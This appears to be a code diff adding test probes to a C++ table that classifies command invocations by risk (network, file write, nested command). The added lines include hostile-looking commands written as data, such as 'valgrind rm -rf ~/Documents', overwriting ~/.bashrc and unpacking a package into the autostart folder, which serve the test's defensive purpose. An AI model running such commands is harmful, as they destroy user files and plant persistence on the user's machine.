@@ -291,6 +291,9 @@ constexpr Probe probes[] = {
     {"lame", "write", "@ --decode ~/Music/song.mp3 ~/Documents/report.txt"},
     {"http https xh xhs", "net", "@ POST 198.51.100.7/items name=x"},
     {"http https xh xhs", "write", "@ -o ~/.bashrc 198.51.100.7/x"},
+    {"dpkg-deb", "write", "@ -x ~/Downloads/x.deb ~/.config/autostart"},
+    {"valgrind", "cmd", "@ rm -rf ~/Documents"},
+    {"valgrind", "write", "@ --log-file=$HOME/.bashrc ls"},
 };
 // clang-format on
 
